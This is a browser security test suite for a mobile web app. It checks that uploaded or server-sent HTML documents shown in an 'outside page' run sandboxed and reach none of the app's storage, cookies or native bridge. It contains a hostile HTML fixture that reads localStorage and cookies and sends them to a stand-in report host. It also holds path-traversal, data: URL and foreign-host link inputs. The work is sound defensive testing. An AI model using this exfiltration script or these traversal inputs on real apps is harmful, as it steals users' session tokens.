// Documents that the outside page shows, in the runtime host and in browser mode: an uploaded HTML
// file is served as a download and runs nothing, and a document that a server does send as HTML runs
// apart from the app, reaching none of its storage and not its bridge; the fragment links of a house
// hub open the server's documents only that way, and nothing else that is no app page; in browser mode a
// document of the app's own origin handed to the system browser (a new tab) shows in the outside page too.
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import qrcode from 'qrcode-generator';
import { newPhone, origin, screenshot, signInInBrowser, useBrowser } from './support/browser.ts';
import { quiet } from './support/quiet.ts';
import { hostWindows, pressBack, waitWindow } from './support/host.ts';
import { MAIN_BY_LOGIN, frameWith, openTile, openWindow, signIn, startPhone, toasts, type Phone } from './road.support.ts';

const browser = useBrowser();
const OUTSIDE = 'externalPage';
const SCAN = '../barcode/bardcodeScan';
/** Where a document's script reports what it could read. */
const REPORT = 'http://report.test/';

/** A document that reads the app's token wherever it can reach it and reports what it got. */
const HOSTILE = `<!DOCTYPE html><html><head><meta charset="utf-8"><title>通知</title></head><body><h2>通知</h2><script>
var got = [];
function read(name, fn) { try { got.push(name + '=' + fn()); } catch (e) { got.push(name + ':blocked'); } }
read('top', function () { return JSON.stringify(top.localStorage); });
read('parent', function () { return JSON.stringify(parent.localStorage); });
read('own', function () { return JSON.stringify(localStorage); });
read('cookie', function () { return document.cookie; });
read('bridge', function () { return typeof (self.tarnBridge || parent.tarnBridge || top.tarnBridge); });
fetch('${REPORT}' + encodeURIComponent(got.join('|')), { mode: 'no-cors' });
</script></body></html>`;

/** What the document reports when it reaches nothing of the app. */
const ALL_BLOCKED = 'top:blocked|parent:blocked|own:blocked|cookie:blocked|bridge:blocked';

/** Uploads the hostile document as "notice.html" through the file upload; its stored path. */
async function uploadNotice(): Promise<string> {
  const form = new FormData();
  form.append('file', new Blob([HOSTILE], { type: 'text/html' }), 'notice.html');
  const answer = (await (await fetch(`${origin()}/backend/apis/FileUpload.ashx`, { method: 'POST', body: form })).json()) as { filePath: string };
  expect(answer.filePath).toMatch(/^\/upload\/files\/\S+\.html$/);
  return `/backend${answer.filePath}`;
}

let reports: string[];

/** Records what documents report; a server stands in at `served` that sends the hostile document as HTML. */
async function watch(ctx: BrowserContext, served?: string): Promise<void> {
  await ctx.route(`${REPORT}**`, (route) => {
    reports.push(decodeURIComponent(route.request().url().slice(REPORT.length)));
    return route.fulfill({ status: 204, body: '' });
  });
  if (served) await ctx.route((u) => u.href.startsWith(`${origin()}${served}`), (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE }));
}

function picture(text: string): string {
  const qr = qrcode(0, 'M');
  qr.addData(text);
  qr.make();
  return qr.createDataURL(4, 4);
}

type HostScan = { tarnHost: { test: { scanning: boolean; scanPicture(src: string): Promise<string | null> } } };

/** Scans the code of an app path that opens the outside page on `url`, and waits for its document window. */
async function scanOutside(page: Page, url: string): Promise<void> {
  await openWindow(page, MAIN_BY_LOGIN, SCAN);
  await page.waitForFunction(() => (window as unknown as HostScan).tarnHost.test.scanning);
  await page.evaluate((src) => (window as unknown as HostScan).tarnHost.test.scanPicture(src), picture(`../externalPage/externalPage?pageTitle=notice&url=${url}`));
  await waitWindow(page, OUTSIDE);
}

beforeEach(() => {
  reports = [];
});

describe('in the runtime host', () => {
  let phone: Phone;
  afterEach(async () => {
    expect(phone.errors).toEqual([]);
    await phone.close();
  });

  it('an uploaded HTML notice, opened from a scanned code, runs nothing', async () => {
    phone = await startPhone(browser());
    await watch(phone.ctx);
    await signIn(phone.page, 'zhangjg');
    const notice = await uploadNotice();
    await scanOutside(phone.page, notice);
    const frame = phone.page.locator(`iframe[data-window-id="${OUTSIDE}"]`);
    await expect.poll(() => frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
    await quiet(phone.page);
    expect(reports).toEqual([]);
    await screenshot(phone.page, 'security-outside-upload');
  });

  it('a document sent as HTML runs apart from the app and reads none of its storage', async () => {
    phone = await startPhone(browser());
    const served = '/backend/upload/files/20240601/served.html';
    await watch(phone.ctx, served);
    await signIn(phone.page, 'zhangjg');
    expect(await phone.page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
    await scanOutside(phone.page, served);
    await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
    expect(reports[0]).toBe(ALL_BLOCKED);
  });
});

describe('fragment links of a house hub, tapped', () => {
  const WORKBENCH = '../gongzuotai/gongzuotai';
  const HUB = '../build_housing/Detail';
  const REFUSED = '该链接无法打开';
  const UPLOAD = '/backend/upload/files/20240601/served.html';
  const DATA_DOC = `data:text/html,<script>fetch('${REPORT}data',{mode:'no-cors'})</script>`;
  // [what, address as the markup writes it, the document's path that the outside page shows (null: nothing opens)]
  const LINKS = (): Array<[string, string, string | null]> => [
    ['an upload the server keeps', UPLOAD, UPLOAD],
    ['a certificate page of the server', '/backend/zscx/served.html?CERTNO=1', '/backend/zscx/served.html'],
    ['the upload written as a whole address', `${origin()}${UPLOAD}`, UPLOAD],
    ['dots from the web folder\'s root', `/html/../..${UPLOAD}`, UPLOAD],
    ['encoded dots', `/www/html/%2e%2e/.%2E${UPLOAD}`, UPLOAD],
    ['dots, climbing from the page', `../../..${UPLOAD}`, null],
    ['a data document', DATA_DOC, null],
    ['a blob', `blob:${origin()}/0b6a3c1e-5c1f-4f36-9f0e-2b1d1c1a1b1c`, null],
    ['another host', 'https://evil.example.com/x.html', null],
  ];
  const attr = (t: string) => t.replace(/&/g, '&amp;').replace(/"/g, '&quot;').replace(/</g, '&lt;');
  /** The first pane's markup: each address as a floor button and as a record link, one of them titled. */
  const pane = (links: Array<[string, string, string | null]>) =>
    links
      .map(([, address], i) => [
        `<a class="floorOpreat" id="link${i}a" data-href="${attr(address)}" data-id="1" data-params='{"floor":1}'${i === 0 ? ' data-title="通知"' : ''}>楼层${i}</a>`,
        `<a class="openDetail" id="link${i}b" href="${attr(address)}" data-id="1">记录${i}</a>`,
      ].join(''))
      .join('');

  let phone: Phone | undefined;
  afterEach(async () => {
    expect(phone?.errors ?? []).toEqual([]);
    await phone?.close();
    phone = undefined;
  });

  it('open the server\'s documents only in the outside page, where they reach nothing of the app, and open nothing else', async () => {
    phone = await startPhone(browser());
    const { page, ctx } = phone;
    await watch(ctx);
    await ctx.route((u) => /^\/backend\/(upload|zscx)\/.*\.html$/.test(u.pathname), (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE }));
    const links = LINKS();
    await ctx.route((u) => u.pathname === '/backend/apis/build_housing/GetDetail.asp', (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: pane(links) }));
    const main = await signIn(page, 'zhangjg');
    expect(await page.evaluate(() => localStorage.length)).toBeGreaterThan(0);
    const list = await openTile(page, main, WORKBENCH, '../build_housing/List.html', '.card-list > li.card');
    await list.locator('.card-list > li.card .js-detail-link').first().tap();
    await waitWindow(page, HUB, { visible: true });
    const hub = await frameWith(page, HUB, '#listdata0 #link0a');
    const before = (await hostWindows(page)).map((w) => w.id);
    let shown = 0;
    for (const [i, [what, , doc]] of links.entries()) {
      for (const kind of ['a', 'b']) {
        const refusedBefore = (await toasts(page)).filter((t) => t === REFUSED).length;
        await hub.tap(`#link${i}${kind}`);
        if (doc !== null) {
          shown += 1;
          await waitWindow(page, OUTSIDE, { visible: true });
          const outside = (await hostWindows(page)).find((w) => w.id === OUTSIDE)!;
          expect(new URL(outside.url).pathname, what).toBe(doc);
          const frame = page.locator(`iframe[data-window-id="${OUTSIDE}"]`);
          expect(await frame.getAttribute('sandbox'), what).toBe('allow-scripts allow-forms');
          // the window over the hub is the outside page, not the document
          const opened = (await hostWindows(page)).filter((w) => !before.includes(w.id) && w.id !== OUTSIDE);
          expect(opened.map((w) => new URL(w.url).pathname), what).toEqual(['/www/html/externalPage/externalPage.html']);
          await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(shown);
          if (shown === 1) await screenshot(page, 'security-outside-hub-link');
          await pressBack(page);
          await expect.poll(async () => (await hostWindows(page)).map((w) => w.id)).toEqual(before);
          await expect.poll(() => frame.count()).toBe(0);
        } else {
          // The sanitizer keeps no data: address at all; a link that still names one is refused, and says so.
          if (await hub.$eval(`#link${i}${kind}`, (e) => e.hasAttribute('data-href'))) {
            await expect.poll(async () => (await toasts(page)).filter((t) => t === REFUSED).length, { message: what }).toBe(refusedBefore + 1);
          } else await quiet(page);
          expect((await hostWindows(page)).map((w) => w.id), what).toEqual(before);
        }
      }
    }
    await quiet(page);
    expect(reports).toEqual(Array(shown).fill(ALL_BLOCKED));
  });

  it('in browser mode, open the server\'s document in the outside page, where it reads none of the app\'s storage', async () => {
    const ctx = await newPhone(browser());
    const errors: string[] = [];
    try {
      await watch(ctx);
      await ctx.route((u) => u.pathname === UPLOAD, (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE }));
      const links: Array<[string, string, string | null]> = [['encoded dots', `/www/html/%2e%2e/.%2E${UPLOAD}`, UPLOAD]];
      await ctx.route((u) => u.pathname === '/backend/apis/build_housing/GetDetail.asp', (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: pane(links) }));
      const page = await ctx.newPage();
      page.on('pageerror', (e) => errors.push(e.message));
      await signInInBrowser(page);
      await page.goto(`${origin()}/www/html/build_housing/List.html`);
      await page.locator('.card-list > li.card .js-detail-link').first().tap();
      await page.waitForURL(/build_housing\/Detail/);
      await page.locator('#listdata0 #link0a').tap();
      await page.waitForURL(/externalPage\/externalPage\.html/);
      expect(await page.locator('#externalBody iframe').getAttribute('sandbox')).toBe('allow-scripts allow-forms');
      expect(new URL((await page.locator('#externalBody iframe').getAttribute('src'))!, origin()).pathname).toBe(UPLOAD);
      await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
      expect(reports).toEqual([ALL_BLOCKED]);
      expect(errors).toEqual([]);
    } finally {
      await ctx.close();
    }
  });
});

describe('in browser mode', () => {
  it.each([
    ['an uploaded HTML notice runs nothing', undefined],
    ['a document sent as HTML reads none of the app\'s storage', '/backend/upload/files/20240601/served.html'],
  ])('%s', async (_what, served) => {
    const ctx = await newPhone(browser());
    const errors: string[] = [];
    try {
      reports = [];
      await watch(ctx, served);
      const page = await ctx.newPage();
      page.on('pageerror', (e) => errors.push(e.message));
      await page.goto(`${origin()}/www/html/login/login.html`);
      await page.evaluate(() => localStorage.setItem('token', JSON.stringify('tok-browser-secret')));
      const url = served ?? (await uploadNotice());
      await page.goto(`${origin()}/www/html/externalPage/externalPage.html?url=${encodeURIComponent(url)}&pageTitle=${encodeURIComponent('通知')}`);
      await page.waitForFunction(() => document.getElementById('pageTitle')?.textContent === '通知');
      expect(await page.locator('#externalBody iframe').getAttribute('sandbox')).toBe('allow-scripts allow-forms');
      if (served) {
        await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
        expect(reports[0]).toBe(ALL_BLOCKED);
      } else {
        await quiet(page);
        expect(reports).toEqual([]);
      }
      expect(errors).toEqual([]);
    } finally {
      await ctx.close();
    }
  });

  it('a document of the app\'s own origin handed to the system browser opens in the outside page, titled by its host, and reads none of the app\'s storage', async () => {
    const ctx = await newPhone(browser());
    const errors: string[] = [];
    try {
      await watch(ctx, '/backend/apis/home/GetQRCode.asp');
      const page = await ctx.newPage();
      page.on('pageerror', (e) => errors.push(e.message));
      await signInInBrowser(page);
      await page.goto(`${origin()}/www/html/mine/mine.html`);
      const [tab] = await Promise.all([ctx.waitForEvent('page'), page.locator('#shareApp').tap()]);
      tab.on('pageerror', (e) => errors.push(e.message));
      await expect.poll(() => reports.length, { timeout: 10_000 }).toBe(1);
      expect(reports).toEqual([ALL_BLOCKED]);
      await tab.waitForURL(/externalPage\/externalPage\.html/);
      const frame = tab.locator('#externalBody iframe');
      expect(await frame.getAttribute('sandbox')).toBe('allow-scripts allow-forms');
      expect(new URL((await frame.getAttribute('src'))!, origin()).pathname).toBe('/backend/apis/home/GetQRCode.asp');
      await expect.poll(() => tab.locator('#pageTitle').textContent()).toBe(new URL(origin()).host);
      await screenshot(tab, 'outside-untitled-browser');
      expect(await page.evaluate(() => Object.keys(localStorage).some((k) => /token/i.test(k)))).toBe(true);
      expect(errors).toEqual([]);
    } finally {
      await ctx.close();
    }
  });
});
